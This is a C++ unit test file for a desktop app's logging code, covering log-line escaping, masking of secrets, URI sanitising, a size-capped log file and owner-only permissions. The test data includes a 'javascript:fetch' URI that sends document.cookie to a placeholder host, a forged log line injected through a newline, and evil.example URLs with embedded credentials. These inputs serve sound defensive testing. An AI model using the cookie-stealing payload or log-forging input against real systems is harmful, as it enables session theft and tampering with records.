// The log line, the two targets and the 40000-byte file.

#include <gtest/gtest.h>
#include <spdlog/logger.h>
#include <spdlog/spdlog.h>

#include <cstdio>
#include <ctime>

#include "logging/capped_file_sink.hpp"
#include "logging/line_formatter.hpp"
#include "logging/safe_text.hpp"
#include "logging/secret_mask.hpp"
#include "logging/targets.hpp"
#include "test_support.hpp"
#include "vqr/desktop/logging.hpp"

namespace vqr::desktop::testing {
namespace {

spdlog::log_clock::time_point utc(int year, int month, int day, int h, int m, int s) {
  std::tm tm{};
  tm.tm_year = year - 1900;
  tm.tm_mon = month - 1;
  tm.tm_mday = day;
  tm.tm_hour = h;
  tm.tm_min = m;
  tm.tm_sec = s;
  return spdlog::log_clock::from_time_t(timegm(&tm));
}

std::string format(const spdlog::details::log_msg& msg) {
  spdlog::memory_buf_t buf;
  logging::LineFormatter().format(msg, buf);
  return std::string(buf.data(), buf.size());
}

spdlog::details::log_msg record(std::string_view message,
                                spdlog::level::level_enum level = spdlog::level::info) {
  return spdlog::details::log_msg(utc(2025, 3, 7, 9, 5, 1), {}, "vqr_desktop_lib", level, message);
}

TEST(LogLine, FormatsInUtcWithUpperCaseLevels) {
  EXPECT_EQ(format(record("started")), "[2025-03-07][09:05:01][vqr_desktop_lib][INFO] started\n");
  const std::pair<spdlog::level::level_enum, const char*> levels[] = {
      {spdlog::level::trace, "TRACE"},
      {spdlog::level::debug, "DEBUG"},
      {spdlog::level::warn, "WARN"},
      {spdlog::level::err, "ERROR"},
      {spdlog::level::critical, "ERROR"}};
  for (const auto& [level, name] : levels) {
    EXPECT_EQ(format(record("x", level)),
              std::string("[2025-03-07][09:05:01][vqr_desktop_lib][") + name + "] x\n");
  }
  spdlog::details::log_msg late(utc(1999, 12, 31, 23, 59, 59), {}, "a::b", spdlog::level::warn,
                                "two\nlines {}");
  EXPECT_EQ(format(late), "[1999-12-31][23:59:59][a::b][WARN] two\\nlines {}\n");
}

// Outside text (a feed's version, a server's error) cannot add a line to the
// log, and credentials in it never reach the disk.
TEST(LogLine, EscapesControlsAndMasksSecrets) {
  using namespace std::string_literals;
  const std::pair<std::string, std::string> cases[] = {
      {"1.0\n[2025-01-01][00:00:00][x][INFO] forged",
       "1.0\\n[2025-01-01][00:00:00][x][INFO] forged"},
      {"a\r\nb\tc\x1b[31m\x7f"s + '\0' + "d", "a\\r\\nb\\tc\\x1b[31m\\x7f\\x00d"},
      {"数据 ok \\n", "数据 ok \\n"},
      {"Authorization: Bearer abc.def\nnext", "Authorization: ***\\nnext"},
      {"sent bearer eyJh.x-y and more", "sent bearer *** and more"},
      {"Cookie: session=abc123; other=1", "Cookie: ***"},
      {"set-cookie:sid=1", "set-cookie:***"},
      {R"({"cloudPlatformPassword":"p\"w","phone":"1"})",
       R"({"cloudPlatformPassword":"***","phone":"1"})"},
      {R"({"token": "t0k", "password":"pw", "accessToken":"a"})",
       R"({"token": "***", "password":"***", "accessToken":"***"})"},
      {"GET /x?token=abc&page=2 password=hunter2", "GET /x?token=***&page=2 password=***"},
      {R"({"tokenCount":3,"password":null} the cookie file; token expired)",
       R"({"tokenCount":3,"password":null} the cookie file; token expired)"},
      // The bridge's own header list.
      {R"(headers [["Authorization","Basic dXNlcjpzM2NyZXQ="], ["Cookie", "sid=c00kie"]])",
       R"(headers [["Authorization","***"], ["Cookie", "***"]])"},
      {"Authorization=Basic dXNlcjpzM2NyZXQ= sent", "Authorization=***"},
      {R"(Cookie: sid="c00kie"; theme=dark)", "Cookie: ***"},
      {R"(Proxy-Authorization: Digest username="agent", response="6629fae4", nonce="n")"
       "\\r\\nHost: x",
       "Proxy-Authorization: ***\\r\\nHost: x"},
      {"password = hunter2 and more", "password = *** and more"},
      {R"({"refresh_token":"r1","id_token":"i1","api_token":"a1","client_secret":"c1"})",
       R"({"refresh_token":"***","id_token":"***","api_token":"***","client_secret":"***"})"},
      {R"({"newPassword":"n1","oldPassword":"o1","passwordRule":"8+"})",
       R"({"newPassword":"***","oldPassword":"***","passwordRule":"8+"})"},
      {"X-Auth-Token: t1\nX-Api-Key: k1\nAccept: */*",
       "X-Auth-Token: ***\\nX-Api-Key: ***\\nAccept: */*"},
      {R"({"password":12345678,"token":{"v":"}x","w":[1]},"apiKey":["k1"],"secret":true,"id":7})",
       R"({"password":"***","token":"***","apiKey":"***","secret":true,"id":7})"},
      {"GET https://agent:s3cret@api.example:30333/x?page=1 failed",
       "GET https://***@api.example:30333/x?page=1 failed"},
      // A stored payload quoted inside a reply, and a script's own notation.
      {R"({"payload":"{\"password\":\"p\\\"w\",\"n\":1}"})",
       R"({"payload":"{\"password\":\"***\",\"n\":1}"})"},
      {"{'password': 'pw', 'user': 'u'}", "{'password': '***', 'user': 'u'}"},
      {"the Authorization header is missing; see https://api.example/help?topic=token",
       "the Authorization header is missing; see https://api.example/help?topic=token"},
  };
  for (const auto& [message, shown] : cases) {
    EXPECT_EQ(format(record(message)),
              "[2025-03-07][09:05:01][vqr_desktop_lib][INFO] " + shown + "\n")
        << message;
  }
}

// Inputs on which a scan that looks back or ahead per byte turns quadratic:
// the masking reads each byte a bounded number of times, however long the
// line.
TEST(LogLine, MaskingReadsEachByteABoundedNumberOfTimes) {
  const std::string_view units[] = {
      "\"token\":1,",  // bare values, each followed by one long line
      "\"token\":1\n",
      "\"password\":\"\\\\\\\\",  // a string of escapes that never closes
      "password    ",             // a key whose separator never comes
      "\"token\" , x",            // a pair that never comes
      "{[\"token\",{",            // nesting that never closes
      "http://a:b://c@",          // authorities and user information
      "http://aaaa",              // an authority without user information
      "bearer ",                  // a credential that never starts
      "a\\\"token\\\":x\\\"",     // escaped keys
      "cookie=a&cookie=b; ",      // header values to the end of a long line
  };
  for (std::string_view unit : units) {
    std::string text;
    while (text.size() < 200000) text += unit;
    std::size_t reads = 0;
    const std::string masked = logging::mask_secrets(text, &reads);
    EXPECT_LE(reads, logging::kMaxReadsPerByte * text.size()) << unit;
    EXPECT_LE(masked.size(), 2 * text.size()) << unit;
    EXPECT_LE(logging::safe_log_text(text).size(), 4 * text.size()) << unit;
  }
}

TEST(LogLine, UrisShowWhereTheyLedAndNoMore) {
  const std::pair<std::string_view, std::string_view> cases[] = {
      {"https://agent:s3cret@evil.example:8443/a/b?token=t#frag", "https://evil.example:8443/a/b"},
      {"http://evil.example?next=x", "http://evil.example"},
      {"vqr://localhost/index.html", "vqr://localhost/index.html"},
      {"javascript:fetch('https://x/?c='+document.cookie)", "javascript:…"},
      {"mailto:a@b.example?subject=s3cret", "mailto:…"},
      {"", "(unreadable uri)"},
      {"/relative?token=t", "(unreadable uri)"},
  };
  for (const auto& [uri, shown] : cases) EXPECT_EQ(loggable_uri(uri), shown) << uri;
}

class LogTargets : public ::testing::Test {
 protected:
  std::filesystem::path file() const { return dir_.path() / "logs" / log_file_name(); }
  TempDir dir_;
};

TEST_F(LogTargets, BothTargetsGetTheSameLinesAndDebugGoesNowhere) {
  std::FILE* console = std::tmpfile();
  ASSERT_NE(console, nullptr);
  {
    auto sinks = logging::open_targets(dir_.path() / "logs", console);
    ASSERT_TRUE(sinks);
    auto logger = logging::make_logger("vqr_desktop_lib", *sinks);
    logger->debug("hidden");
    logger->trace("hidden");
    logger->info("started");
    logger->error("failed: {}", 3);
  }
  std::string out(200, '\0');
  std::rewind(console);
  out.resize(std::fread(out.data(), 1, out.size(), console));
  std::fclose(console);
  const std::string file_text = read_bytes(file());
  EXPECT_EQ(out, file_text);
  EXPECT_EQ(file_text.find("hidden"), std::string::npos);
  EXPECT_NE(file_text.find("][vqr_desktop_lib][INFO] started\n["), std::string::npos) << file_text;
  EXPECT_NE(file_text.find("][vqr_desktop_lib][ERROR] failed: 3\n"), std::string::npos);
}

TEST_F(LogTargets, FileStaysWithinTheLimit) {
  const std::string line = format(record("0123456789"));
  const std::uint64_t n = line.size();
  const struct {
    std::uint64_t existing;
    std::string expected;  // "old" stands for the existing bytes
  } cases[] = {
      {kLogFileLimit - n + 10, line},     // would pass the limit: begun anew
      {kLogFileLimit - n, "old" + line},  // reaches the limit exactly
      {0, line},
  };
  for (const auto& c : cases) {
    std::filesystem::create_directories(file().parent_path());
    const std::string old(c.existing, 'o');
    write_bytes(file(), old);
    {
      auto sink = logging::CappedFileSink::open(file(), kLogFileLimit);
      ASSERT_TRUE(sink);
      (*sink)->log(record("0123456789"));
      EXPECT_EQ((*sink)->size(), std::filesystem::file_size(file()));
    }
    std::string expected = c.expected;
    if (expected.rfind("old", 0) == 0) expected = old + expected.substr(3);
    EXPECT_EQ(read_bytes(file()), expected) << c.existing;
    EXPECT_LE(std::filesystem::file_size(file()), kLogFileLimit);
  }
  EXPECT_EQ(std::filesystem::file_size(file()), n);
}

TEST_F(LogTargets, OversizedFileAtStartAndOversizedLine) {
  std::filesystem::create_directories(file().parent_path());
  write_bytes(file(), std::string(50000, 'o'));
  auto sink = logging::CappedFileSink::open(file(), kLogFileLimit);
  ASSERT_TRUE(sink);
  EXPECT_EQ(std::filesystem::file_size(file()), 0u) << "begun anew before the first line";

  (*sink)->log(record("short"));
  const std::string huge(kLogFileLimit + 5, 'h');
  (*sink)->log(record(huge));
  const std::string text = read_bytes(file());
  EXPECT_EQ(text, format(record(huge))) << "a line over the limit stands alone";
  (*sink)->log(record("after"));
  EXPECT_EQ(read_bytes(file()), format(record("after")));
}

// Only the agent's own account reads the log, also one an earlier version
// left readable by others.
TEST_F(LogTargets, FileIsReadableByItsOwnerOnly) {
  std::filesystem::create_directories(file().parent_path());
  const std::filesystem::path fresh = file().parent_path() / "fresh.log";
  write_bytes(file(), "old\n");
  std::filesystem::permissions(file(), std::filesystem::perms(0644));
  for (const auto& path : {fresh, file()}) {
    auto sink = logging::CappedFileSink::open(path, kLogFileLimit);
    ASSERT_TRUE(sink);
    EXPECT_EQ(std::filesystem::status(path).permissions(), std::filesystem::perms(0600)) << path;
  }
  EXPECT_EQ(read_bytes(file()), "old\n");
}

TEST_F(LogTargets, InstallationFailsWhenDirectoryOrFileCannotBeMade) {
  write_bytes(dir_.path() / "plain", "x");
  auto no_dir = logging::open_targets(dir_.path() / "plain" / "logs", stdout);
  ASSERT_FALSE(no_dir);
  EXPECT_EQ(no_dir.error().kind, LogInstallError::Kind::CreateDirectory);
  EXPECT_NE(no_dir.error().display().find("cannot create log directory"), std::string::npos);

  std::filesystem::create_directories(file());  // a directory where the file belongs
  auto no_file = logging::open_targets(file().parent_path(), stdout);
  ASSERT_FALSE(no_file);
  EXPECT_EQ(no_file.error().kind, LogInstallError::Kind::OpenFile);
  EXPECT_EQ(no_file.error().display(),
            "cannot open log file " + file().string() + ": Is a directory (os error 21)");
  EXPECT_FALSE(install_logging(file().parent_path()));
}

TEST_F(LogTargets, InstalledLoggerWritesStandardOutputThenFile) {
  const auto before = logger_for("early");
  before->info("lost");  // nothing installed yet
  ::testing::internal::CaptureStdout();
  ASSERT_TRUE(install_logging(dir_.path() / "logs"));
  logger_for("vqr_desktop::shell")->info("window {}", "shown");
  spdlog::info("started");
  const std::string out = ::testing::internal::GetCapturedStdout();
  EXPECT_EQ(out, read_bytes(file()));
  EXPECT_NE(out.find("][vqr_desktop::shell][INFO] window shown\n"), std::string::npos) << out;
  EXPECT_NE(out.find("][vqr_desktop_lib][INFO] started\n"), std::string::npos) << out;
  EXPECT_EQ(out.find("lost"), std::string::npos);
}

}  // namespace
}  // namespace vqr::desktop::testing
